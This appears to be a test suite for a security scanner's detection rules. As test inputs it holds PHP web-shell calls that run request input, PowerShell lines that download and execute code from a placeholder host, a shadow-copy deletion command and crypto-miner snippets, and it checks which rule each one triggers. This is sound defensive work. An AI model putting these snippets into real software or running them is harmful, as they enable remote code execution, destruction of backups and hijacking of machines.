import { test } from 'node:test';
import assert from 'node:assert/strict';
import { createHash } from 'node:crypto';
import { RULESET, finding, inspectText, isInspectable } from '../../../src/core/rules/index.js';

type Case = [file: string, text: string, expected: string[]];

/** Each case names the rules (with line, as RULE@line or RULE@null) that must result, in order. */
function check(cases: Case[]): void {
  for (const [file, text, expected] of cases) {
    const got = inspectText(file, text).map((entry) => `${entry.rule}@${entry.line}`);
    assert.deepEqual(got, expected, `${file}: ${JSON.stringify(text)}`);
  }
}

test('PHP rules match request input only in code', () => {
  check([
    ['/w/a.php', "<?php\n\n eval($_GET['x']);\n\n\n\n\n\n eval($_POST['y']);", ['PHP001@3']],
    ['/w/a.php', "<?php // eval($_GET['x']);", []],
    ['/w/a.php', "<?php /* \n eval($_GET['x']); */", []],
    ['/w/a.php', "<?php # eval($_GET['x']);", []],
    ['/w/a.php', "<?php echo 'eval($_GET[1])';", []],
    ['/w/a.php', 'system($_REQUEST["cmd"]);', ['PHP001@1']],
    ['/w/a.inc', 'SHELL_EXEC ( $_cookie [ 1 ] );', ['PHP001@1']],
    ['/w/a.php', "myeval($_GET['x']);", []],
    ['/w/a.php', 'eval(gzinflate(base64_decode($p)));', ['PHP002@1']],
    ['/w/a.phtml', 'assert( base64_decode ($p));', ['PHP002@1']],
    ['/w/a.php', 'eval(strrev(base64_decode($p)));', []],
    ['/w/a.php', "include($_GET['page']);", ['PHP003@1']],
    ['/w/a.php5', "x;\nrequire_once $_POST['p'];", ['PHP003@2']],
    ['/w/a.php', "include 'page.php';", []],
    ['/w/a.php', "unserialize($_COOKIE['s']);", ['PHP004@1']],
    ['/w/a.php', 'unserialize($data);', []],
    ['/w/a.php', "file_put_contents($_POST['f'], $x);", ['PHP005@1']],
    ['/w/a.php', "unlink( $_GET['f']);", ['PHP005@1']],
    ['/w/a.php', 'unlink($path);', []],
    ['/w/a.php', "$_GET['f']($_GET['a']);", ['PHP006@1']],
    ['/w/a.php', "$_GET['f'] . 'x';", []],
    ['/w/a.php', `$_GET[${'a'.repeat(121)}]();`, []],
    ['/w/a.php', `$_GET[${'a'.repeat(120)}]();`, ['PHP006@1']],
    ['/w/a.php', "eval($_GET['a']); $_POST['b']();\nsystem($_GET['c']);", ['PHP001@1', 'PHP006@1']],
    ['/w/a.txt', "eval($_GET['x']);", []],
  ]);
});

test('Python rules see a setting only inside the same call', () => {
  check([
    ['/p/m.py', 'keras.models.load_model(path, safe_mode=False)', ['AI008@1']],
    ['/p/m.py', 'tf.keras.models.load_model(p,\n custom_objects=dict(a=1),\n safe_mode = False)', ['AI008@1']],
    ['/p/m.py', 'keras.saving.load_model(p, safe_mode=False)', ['AI008@1']],
    ['/p/m.py', 'keras.load_model(p, safe_mode=False)', ['AI008@1']],
    ['/p/m.py', 'keras.models.load_model(p, safe_mode=True)', []],
    ['/p/m.py', 'keras.models.load_model(p); f(safe_mode=False)', []],
    ['/p/m.py', 'keras.models.load_model(p)\nf(safe_mode=False)', []],
    ['/p/m.py', 'keras.models.load_model(p, opts(safe_mode=False))', []],
    ['/p/m.py', 'keras.models.load_model(p, safe_mode=Falsey)', []],
    ['/p/m.py', 'eval(request.data)', ['AI009@1']],
    ['/p/m.py', 'x = 1\nexec( request . get_data ())', ['AI009@2']],
    ['/p/m.py', 'eval(req.data)', []],
    ['/p/m.py', 'eval(request.headers)', []],
    ['/p/m.py', 'Eval(request.data)', []],
    ['/p/m.py', 'pickle.loads(request.data)', ['AI005@1']],
    ['/p/m.py', 'dill.load(requests.get(url).raw)', ['AI005@1']],
    ['/p/m.py', 'pickle.load(httpx.get(u))', ['AI005@1']],
    ['/p/m.py', 'pickle.loads(request.get_data())', ['AI005@1']],
    ['/p/m.py', 'pickle.loads(blob)', []],
    ['/p/m.py', 'json.loads(request.data)', []],
    ['/p/m.py', "torch.load(f, map_location='cpu', weights_only=False)", ['AI006@1']],
    ['/p/m.py', 'torch.load(f, weights_only=True)', []],
    ['/p/m.py', `torch.load(${'a,'.repeat(700)}weights_only=False)`, ['AI006@1']],
    ['/p/m.py', `torch.load(${'a,'.repeat(800)}weights_only=False)`, []],
    ['/p/m.py', 'yaml.load(stream, Loader=yaml.Loader)', ['AI007@1']],
    ['/p/m.py', 'yaml.load(s, Loader=yaml.UnsafeLoader)', ['AI007@1']],
    ['/p/m.py', 'yaml.load(s, Loader=yaml.SafeLoader)', []],
    ['/p/m.py', 'yaml.load(s, Loader=yaml.FullLoader)', []],
    ['/p/m.py', '# torch.load(f, weights_only=False)', []],
    ['/p/m.py', 'x = "torch.load(f, weights_only=False)"', []],
    ['/p/m.py', 'x = """\ntorch.load(f, weights_only=False)\n"""', []],
    ['/p/m.py', 'exec(request.json)\npickle.loads(request.form)\nkeras.load_model(p, safe_mode=False)', ['AI008@3', 'AI009@1', 'AI005@2']],
  ]);
});

test('script rules cover JavaScript, pages and PowerShell', () => {
  check([
    ['/s/a.js', 'let x = 1;\neval(atob("ZXZhbA=="));', ['SCRIPT001@2']],
    ['/s/a.tsx', 'new Function(atob(x))()', ['SCRIPT001@1']],
    ['/s/a.html', '<script>EVAL ( ATOB (x))</script>', ['SCRIPT001@1']],
    ['/s/a.js', 'evaluate(atob(x)); eval(decode(x));', []],
    ['/s/a.js', '// eval(atob(x))', []],
    ['/s/a.js', 'const s = "eval(atob(x))";', []],
    ['/s/a.ps1', "IEX (New-Object Net.WebClient).DownloadString('http://x')", ['SCRIPT002@1']],
    ['/s/a.ps1', 'iex(iwr http://x)', ['SCRIPT002@1']],
    ['/s/a.psm1', 'Invoke-Expression ( ( Invoke-RestMethod $u))', ['SCRIPT002@1']],
    ['/s/a.ps1', "# IEX (New-Object Net.WebClient).DownloadString('http://x')", []],
    ['/s/a.psm1', "# IEX (New-Object Net.WebClient).DownloadString('http://x')", []],
    ['/s/a.ps1', 'iexplore (iwr x)', []],
    ['/s/a.ps1', 'Write-Host hi\nvssadmin delete shadows /all\niex (irm $u)', ['SCRIPT003@2', 'SCRIPT002@3']],
    ['/s/a.js', 'vssadmin delete shadows', []],
  ]);
});

test('crypto-risk findings in scripts but not in pages', () => {
  check([
    ['/s/m.js', "const m = new CoinHive.Anonymous('site-key');", ['crypto-mining-code@null']],
    ['/s/m.ts', 'miner.startMining();\nconst algorithm = cryptonight;', ['crypto-mining-code@null']],
    ['/s/m.js', "miner.startMining(); connect('stratum+tcp://pool.example:3333');", []],
    ['/s/m.mjs', 'token.approve(spender, ethers.constants.MaxUint256);', ['crypto-broad-approval@null']],
    ['/s/m.cjs', 'nft.setApprovalForAll(operator, true);', ['crypto-broad-approval@null']],
    ['/s/m.jsx', '// new CoinHive.Anonymous(k)\ntoken.approve(a, 1);', []],
    ['/s/m.js', 'eval(atob(p)); token.approve(s, MaxUint256); new deepMiner.User(k);',
      ['crypto-mining-code@null', 'crypto-broad-approval@null', 'SCRIPT001@1']],
    ['/s/m.html', '<script>new CoinHive.Anonymous(k); eval(atob(p)); token.approve(s, MaxUint256);</script>', ['SCRIPT001@1']],
  ]);
  const [mining] = inspectText('/s/m.js', 'new CoinHive.Anonymous(k)');
  assert.equal(mining?.severity, 'medium');
  assert.equal(mining?.category, 'Crypto risk');
  assert.equal(mining?.confidence, 'Pattern');
  assert.equal(mining?.title, 'Cryptocurrency mining code was found in a script.');
  assert.equal(mining?.recommendation, 'Review whether mining is intended and verify wallet spending permissions before running this code.');
});

test('AI settings by pattern and by JSON walk', () => {
  const bound = (fillers: number): string =>
    JSON.stringify([{ trust_remote_code: true }, ...Array.from({ length: fillers }, () => ({}))]);
  check([
    ['/c/a.yaml', 'model:\n  trust_remote_code: true', ['AI001@2']],
    ['/c/a.yml', 'allow_dangerous_code: True\ntrust_remote_code: true', ['AI001@2', 'AI002@1']],
    ['/c/a.yaml', 'trust_remote_code: "true"', []],
    ['/c/a.yaml', 'trust_remote_code: truer', []],
    ['/c/a.py', 'm = load(x, trust_remote_code = True)  # x', ['AI001@1']],
    ['/c/a.py', 'FAISS.load_local(p, e, allow_dangerous_deserialization=True)', ['AI002@1']],
    ['/c/a.ts', 'const o = { trust_remote_code: true };', ['AI001@1']],
    ['/c/a.jsx', 'const o = { trust_remote_code: true, allow_dangerous_code: true };', []],
    ['/c/a.toml', 'trust_remote_code = true', []],
    ['/c/a.json', '{"a":{"allow_dangerous_code":true,"b":[{"allow_dangerous_deserialization":true}]}}', ['AI002@null']],
    ['/c/a.json', '{"x":[true, {"trust_remote_code":true}]}', ['AI001@null']],
    ['/c/a.json', '{"trust_remote_code":"true"}', []],
    ['/c/a.json', '{"trust_remote_code":', []],
    ['/c/a.json', bound(9998), ['AI001@null']],
    ['/c/a.json', bound(9999), []],
  ]);
});

test('debug-mode configuration', () => {
  check([
    ['/c/.env.local', 'A=1\nB=2\n\n\nDEBUG=true\n', ['CONFIG001@5']],
    ['/c/.env.local', 'A=1\nB=2\n   \n\t\n  DEBUG = true  \n', ['CONFIG001@5']],
    ['/c/a.yaml', 'name: x\ndebug: TRUE # dev only', ['CONFIG001@2']],
    ['/c/.env', 'DEBUG=10', []],
    ['/c/.env', 'DEBUG=true x', []],
    ['/c/.env', 'MY_DEBUG=true', []],
    ['/c/.env', 'APP_DEBUG = 1\r\nX=2\r\n', ['CONFIG001@1']],
    ['/c/prod.env', 'debug: 1', ['CONFIG001@1']],
    ['/c/.env.txt', 'DEBUG=true', ['CONFIG001@1']],
    ['/c/a.json', '{\n  "DEBUG": true\n}', []],
    ['/c/settings.ini', 'DEBUG=true', []],
    ['/c/a.conf', 'DEBUG=true', []],
    ['/c/notes.md', 'DEBUG=true', []],
  ]);
});

test('tool-server configuration', () => {
  const servers = (value: unknown): string => JSON.stringify({ mcpServers: value });
  check([
    ['/t/mcp.json', servers({ a: { url: 'http://10.0.0.5/mcp' }, b: { url: 'HTTP://tools.example' }, c: { url: 'http://127.0.0.1:8080/' } }), ['AI003@null']],
    ['/t/mcp.json', servers({ c: { url: 'http://localhost:3000' }, d: { url: 'http://[::1]/x' }, e: { url: 'https://remote' }, f: { url: 'http://LOCALHOST' } }), []],
    ['/t/mcp.json', servers({ a: { url: 'http://localhost.example.com' } }), ['AI003@null']],
    ['/t/.mcp.json', servers({ a: { args: ['--root', '/'] } }), ['AI004@null']],
    ['/t/.mcp.json', servers({ a: { args: ['C:\\'] }, b: { args: ['d:/'] } }), ['AI004@null']],
    ['/t/mcp.json', servers({ a: { args: ['\\\\server\\share'] } }), ['AI004@null']],
    ['/t/mcp.json', servers({ a: { args: ['\\\\server\\share\\'] } }), ['AI004@null']],
    ['/t/mcp.json', servers({ a: { args: ['/home/user', 'C:\\Users', '\\\\server\\share\\dir', 'C:'] } }), []],
    ['/t/mcp.json', servers({ a: { url: 'http://x.example', args: ['/'] } }), ['AI003@null', 'AI004@null']],
    ['/t/Claude_Desktop_Config.json', servers({ a: 'http://x.example', b: null }), []],
    ['/t/mcp.json', '{"other": 1}', []],
    ['/t/.mcp.json', '', ['CONFIG002@null']],
    ['/t/claude_desktop_config.json', 'null', ['CONFIG002@null']],
    ['/t/mcp.json', '{', ['CONFIG002@null']],
    ['/t/other.json', '{', []],
    ['/t/mcp.json', JSON.stringify({ trust_remote_code: true, mcpServers: { a: { url: 'http://x.example' } } }), ['AI001@null', 'AI003@null']],
  ]);
});

test('empty texts and files without rules yield nothing', () => {
  for (const file of ['/e/a.php', '/e/a.py', '/e/a.js', '/e/a.ps1', '/e/a.json', '/e/.env', '/e/a.ini', '/e/a.conf', '/e/a.txt', '/e/a.md']) {
    assert.deepEqual(inspectText(file, ''), [], file);
  }
});

test('inspectable files are judged by the base name', () => {
  const cases: Array<[string, boolean]> = [
    ['/x/a.PHP', true], ['/x/a.php8', true], ['/x/a.pht', true], ['/x/a.inc', true], ['/x/a.mjs', true],
    ['/x/a.cjs', true], ['/x/a.Tsx', true], ['/x/a.htm', true], ['/x/a.toml', true], ['/x/a.config', true],
    ['/x/a.ps1', true], ['/x/a.psm1', true], ['/x/a.md', true], ['/x/a.env', true],
    ['/x/.env', true], ['/x/.ENV.Local', true], ['/x/.env.', true],
    ['/x/.envrc', false], ['/x/.md', false], ['/x/a.exe', false], ['/x/Makefile', false], ['/x/a.tar.gz', false],
    ['/x/a.php.bak', false], ['/x/a.jsonl', false],
  ];
  for (const [file, expected] of cases) assert.equal(isInspectable(file), expected, file);
});

test('every rule reports its own severity, category, confidence and title', () => {
  const cases: Array<[file: string, text: string, rule: string, severity: string, category: string, confidence: string, title: string]> = [
    ['/a.php', "eval(base64_decode($x));", 'PHP002', 'high', 'PHP', 'High', 'Encoded PHP is executed'],
    ['/a.php', "include $_GET['x'];", 'PHP003', 'high', 'PHP', 'High', 'Request-controlled PHP include'],
    ['/a.php', "unserialize($_GET['x']);", 'PHP004', 'medium', 'PHP', 'Medium', 'Untrusted PHP deserialization'],
    ['/a.php', "unlink($_GET['x']);", 'PHP005', 'high', 'PHP', 'High', 'Request input controls a file operation'],
    ['/a.php', "$_GET['x']();", 'PHP006', 'high', 'PHP', 'High', 'Request input selects a callable'],
    ['/a.py', 'keras.models.load_model(p, safe_mode=False)', 'AI008', 'medium', 'AI apps', 'High', 'Keras model loading disables safe mode'],
    ['/a.py', 'eval(request.data)', 'AI009', 'high', 'AI apps', 'High', 'Web request input reaches Python execution'],
    ['/a.py', 'pickle.loads(request.data)', 'AI005', 'high', 'AI apps', 'High', 'Untrusted input reaches Python deserialization'],
    ['/a.py', 'torch.load(p, weights_only=False)', 'AI006', 'medium', 'AI apps', 'High', 'Model loading permits unrestricted pickle'],
    ['/a.py', 'yaml.load(p, Loader=yaml.Loader)', 'AI007', 'medium', 'AI apps', 'High', 'YAML loading permits Python objects'],
    ['/a.js', 'eval(atob(x))', 'SCRIPT001', 'high', 'Scripts', 'Medium', 'Decoded JavaScript is executed'],
    ['/a.ps1', 'iex (iwr x)', 'SCRIPT002', 'high', 'Scripts', 'Medium', 'Downloaded content is executed'],
    ['/a.ps1', 'vssadmin delete shadows', 'SCRIPT003', 'high', 'Recovery protection', 'Medium', 'Script can remove or disable recovery'],
    ['/a.py', 'trust_remote_code=True', 'AI001', 'medium', 'AI apps', 'High', 'Remote model code is trusted'],
    ['/a.json', '{"trust_remote_code":true}', 'AI001', 'medium', 'AI apps', 'High', 'Remote model code is trusted'],
    ['/a.py', 'allow_dangerous_code=True', 'AI002', 'high', 'AI apps', 'High', 'Dangerous AI execution is enabled'],
    ['/a.json', '{"allow_dangerous_code":true}', 'AI002', 'high', 'AI apps', 'High', 'Dangerous AI execution is enabled'],
    ['/.env', 'DEBUG=true', 'CONFIG001', 'medium', 'Configuration', 'Medium', 'Application debug mode is enabled'],
    ['/mcp.json', '{"mcpServers":{"a":{"url":"http://x"}}}', 'AI003', 'medium', 'AI apps', 'High', 'AI tool server uses unencrypted HTTP'],
    ['/mcp.json', '{"mcpServers":{"a":{"args":["/"]}}}', 'AI004', 'medium', 'AI apps', 'Medium', 'AI tool is given a filesystem root'],
    ['/mcp.json', '{', 'CONFIG002', 'low', 'Configuration', 'High', 'AI configuration could not be parsed'],
  ];
  for (const [file, text, rule, severity, category, confidence, title] of cases) {
    const found = inspectText(file, text);
    assert.deepEqual(found.map((entry) => [entry.rule, entry.severity, entry.category, entry.confidence, entry.title]),
      [[rule, severity, category, confidence, title]], `${rule} in ${file}`);
  }
  const json = inspectText('/a.json', '{"trust_remote_code":true}')[0];
  const code = inspectText('/a.py', 'trust_remote_code=True')[0];
  assert.notEqual(json?.description, code?.description, 'the JSON walk has its own description');
  assert.equal(json?.description, 'A JSON setting permits a model repository to supply executable code.');
});

test('review findings carry fixed texts and a stable id', () => {
  const expectedId = createHash('sha256').update('PHP001\u0000/w/a.php\u00003').digest('hex').slice(0, 24);
  const [first] = inspectText('/w/a.php', "<?php\n\n eval($_GET['x']);");
  assert.deepEqual(first, {
    id: expectedId,
    rule: 'PHP001',
    file: '/w/a.php',
    line: 3,
    severity: 'high',
    title: 'Request input reaches code execution',
    description: 'A PHP execution function directly consumes request-controlled input. This is a common web-shell pattern; review the surrounding code.',
    recommendation: 'Remove dynamic execution of request input. Use fixed operations with allowlisted arguments and verify the file against a trusted release.',
    category: 'PHP',
    confidence: 'High',
    classification: 'Review required',
  });
  assert.deepEqual(Object.keys(first!), ['id', 'rule', 'file', 'line', 'severity', 'title', 'description', 'recommendation', 'category', 'confidence', 'classification']);
  const again = inspectText('/w/a.php', "<?php\n\n eval($_GET['x']);");
  assert.equal(again[0]?.id, expectedId, 'a second scan of the same file gives the same id');
  assert.notEqual(inspectText('/w/b.php', "<?php\n\n eval($_GET['x']);")[0]?.id, expectedId, 'another path gives another id');
  const web = finding('W1', 'https://example.test/', null, 'low', 't', 'd.', 'r.', 'Web');
  assert.equal(web.id, createHash('sha256').update('W1\u0000https://example.test/\u0000null').digest('hex').slice(0, 24));
  assert.equal(web.confidence, 'Medium');
  assert.equal(RULESET, '2026.11.15.2');
});
